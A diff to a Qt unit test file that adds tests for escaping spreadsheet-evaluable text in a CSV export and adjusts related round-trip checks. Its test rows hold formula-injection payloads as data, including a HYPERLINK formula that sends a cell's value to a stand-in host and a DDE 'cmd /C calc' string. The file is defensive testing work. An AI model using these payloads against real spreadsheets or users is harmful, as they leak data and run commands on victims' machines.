@@ -148,6 +148,35 @@ private slots:
         QCOMPARE(exporting::csvField(value), written);
     }
 
+    // Typed texts a spreadsheet would evaluate or turn into a number are kept as text; every
+    // text comes back as it was.
+    void guardedText_data()
+    {
+        QTest::addColumn<QString>("text");
+        QTest::addColumn<QString>("written");
+        QTest::newRow("formula") << "=HYPERLINK(\"http://x.example/?\"&A1;\"klik\")"
+                                 << "'=HYPERLINK(\"http://x.example/?\"&A1;\"klik\")";
+        QTest::newRow("plus") << "+1+cmd|' /C calc'!A0" << "'+1+cmd|' /C calc'!A0";
+        QTest::newRow("at") << "@SUM(1+1)" << "'@SUM(1+1)";
+        QTest::newRow("minus") << "-2+3" << "'-2+3";
+        QTest::newRow("leading tab") << "\t=1+1" << "'\t=1+1";
+        QTest::newRow("leading CR") << "\r=1+1" << "'\r=1+1";
+        QTest::newRow("apostrophe of its own") << "'citat'" << "''citat'";
+        QTest::newRow("OIB") << "00123456789" << "'00123456789";
+        QTest::newRow("postal code") << "10000" << "'10000";
+        QTest::newRow("plain") << "Zagreb" << "Zagreb";
+        QTest::newRow("digits and letters") << "10000 Zagreb" << "10000 Zagreb";
+        QTest::newRow("equals inside") << "a=b" << "a=b";
+        QTest::newRow("empty") << "" << "";
+    }
+    void guardedText()
+    {
+        QFETCH(QString, text);
+        QFETCH(QString, written);
+        QCOMPARE(exporting::guardedText(text), written);
+        QCOMPARE(exporting::unguardedText(written), text);
+    }
+
     void roundTrip_data()
     {
         QTest::addColumn<int>("table");
@@ -193,7 +222,8 @@ private slots:
                 QJsonParseError error;
                 const QJsonDocument doc = QJsonDocument::fromJson(bytes, &error);
                 QCOMPARE(error.error, QJsonParseError::NoError);
-                QCOMPARE(doc.array().size(), 1);
+                // The log holds the CSV export's own record by now.
+                QCOMPARE(doc.array().size(), id == TableId::GGLog ? 2 : 1);
                 const QJsonObject o = doc.array().first().toObject();
                 for (const Column& c : columnsOf(def))
                     values.append({c.header, exportText(o.value(c.header))});
@@ -205,7 +235,9 @@ private slots:
                 const int field = columns[i].field;
                 QCOMPARE(values[i].first, columns[i].header);
                 if (def.fields[field].isText()) {
-                    QCOMPARE(values[i].second, stored.text(field));
+                    // A spreadsheet's reader takes the guard off again.
+                    QCOMPARE(format == Format::Csv ? unguardedText(values[i].second) : values[i].second,
+                             stored.text(field));
                 } else if (def.fields[field].type == FieldType::Time) {
                     // Times are written to the second.
                     const QTime t = dates::toTime(qint32(stored.number(field)));
